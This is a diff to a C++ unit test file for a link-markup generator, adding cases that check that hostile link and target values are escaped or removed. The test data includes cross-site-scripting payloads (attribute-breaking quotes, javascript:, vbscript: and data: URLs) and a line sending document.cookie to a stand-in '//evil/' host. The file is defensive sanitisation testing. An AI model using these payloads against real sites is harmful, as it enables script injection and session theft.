@@ -1,6 +1,9 @@
 #include <gtest/gtest.h>
 
+#include <string>
+
 #include "core/generation/LinkMarkup.h"
+#include "core/generation/LinkValue.h"
 
 TEST(LinkMarkup, AnchorAttributesFromLinkValues) {
     struct Case {
@@ -11,8 +14,9 @@ TEST(LinkMarkup, AnchorAttributesFromLinkValues) {
         {R"({"link":"about.htm","target":"_blank"})", "Link", R"(href="about.htm"  target="_blank")"},
         {R"({"link":"about.htm","target":""})", "link", R"(href="about.htm" )"},
         {R"({"link":"#top"})", "LINK", R"(href="#top" )"},
-        {R"({"link":"p.htm","target":"window.open('p.htm','w','width=300');return false;"})", "Link",
-         R"(href="p.htm"  onclick="window.open('p.htm','w','width=300');return false;")"},
+        {R"({"link":"p.htm","target":"window.open(this.href, 'w', 'resizable=yes,status=no,location=no,toolbar=no,menubar=no,fullscreen=no,scrollbars=yes,dependent=no,width=300'); return false;"})",
+         "Link",
+         R"(href="p.htm"  onclick="window.open(this.href, 'w', 'resizable=yes,status=no,location=no,toolbar=no,menubar=no,fullscreen=no,scrollbars=yes,dependent=no,width=300'); return false;")"},
         {R"({"link":"emailto:a@b.c","target":"  frame1 "})", "Link", R"(href="emailto:a@b.c"  target="frame1")"},
         {"not json", "Link", R"(href="" )"},
         // Not a link property: inserted as it stands.
@@ -25,5 +29,48 @@ TEST(LinkMarkup, TargetAttribute) {
     EXPECT_EQ(TargetAttribute(""), "");
     EXPECT_EQ(TargetAttribute("   "), "");
     EXPECT_EQ(TargetAttribute("_top"), " target=\"_top\"");
-    EXPECT_EQ(TargetAttribute("WINDOW.OPEN(x)"), " onclick=\"WINDOW.OPEN(x)\"");
+    EXPECT_EQ(TargetAttribute("WINDOW.OPEN(x)"), "");  // not the pop-up form the link editor writes
+}
+
+// Values made by a stranger: nothing ends an attribute, only addresses that open
+// a page, a mail or a call are written, and a pop-up is written again from its
+// options. Harmless values stay byte for byte as before.
+TEST(LinkMarkup, WhatIsNotMarkupIsEscapedOrLeftOut) {
+    const std::string switchesOff = "resizable=no,status=no,location=no,toolbar=no,menubar=no,fullscreen=no,scrollbars=no,dependent=no";
+    struct Case {
+        std::string link;
+        std::string target;
+        std::string markup;
+    } cases[] = {
+        {"about.htm\" onmouseover=\"alert(1)", "", "href=\"about.htm&quot; onmouseover=&quot;alert(1)\" "},
+        {"about.htm", "_blank\" onclick=\"alert(1)", "href=\"about.htm\"  target=\"_blank&quot; onclick=&quot;alert(1)\""},
+        {"javascript:alert(1)", "", ""},
+        {"  JavaScript:alert(1)", "_blank", ""},
+        {"java\tscr\nipt:alert(1)", "", ""},
+        {"data:text/html,<script>alert(1)</script>", "", ""},
+        {"vbscript:msgbox", "", ""},
+        {"&#106;avascript:alert(1)", "", "href=\"&amp;#106;avascript:alert(1)\" "},
+        {"javascript&colon;alert(1)", "", "href=\"javascript&amp;colon;alert(1)\" "},
+        {"http://example.org/?a=1&b=2", "", "href=\"http://example.org/?a=1&b=2\" "},
+        {"HTTPS://example.org/x", "", "href=\"HTTPS://example.org/x\" "},
+        {"mailto:a@b.c?subject=hi&body=x", "", "href=\"mailto:a@b.c?subject=hi&body=x\" "},
+        {"tel:+4930123", "", "href=\"tel:+4930123\" "},
+        {"emailto:a@b.c?subject=say%20hi&body=", "", "href=\"emailto:a@b.c?subject=say%20hi&body=\" "},
+        {"ftp://files.example.org/a", "", "href=\"ftp://files.example.org/a\" "},
+        {"Tom&Jerry.htm", "", "href=\"Tom&amp;Jerry.htm\" "},
+        {"/top/a b.htm", "", "href=\"/top/a b.htm\" "},
+        {"//example.org/x", "", "href=\"//example.org/x\" "},
+        {"#top", "", "href=\"#top\" "},
+        {"?page=2", "", "href=\"?page=2\" "},
+        {"", "", "href=\"\" "},
+        // Pop-ups: the name as a script string, numbers only, nothing else kept.
+        {"p.htm", "window.open(this.href, 'w\"x\\', 'width=300px,height=200,left=-5,top=1e9'); return false;",
+         "href=\"p.htm\"  onclick=\"window.open(this.href, 'w\\x22x\\x5c', '" + switchesOff +
+             ",left=-5,height=200'); return false;\""},
+        {"p.htm", "window.open(this.href, 'w', 'width=1'); fetch('//evil/'+document.cookie); return false;",
+         "href=\"p.htm\"  onclick=\"window.open(this.href, 'w', '" + switchesOff + ",width=1'); return false;\""},
+        {"p.htm", "window.open('//evil/')", "href=\"p.htm\" "},
+    };
+    for (const Case& c : cases)
+        EXPECT_EQ(LinkMarkup(FormatLinkValue({c.link, c.target}), "Link"), c.markup) << c.link << " / " << c.target;
 }
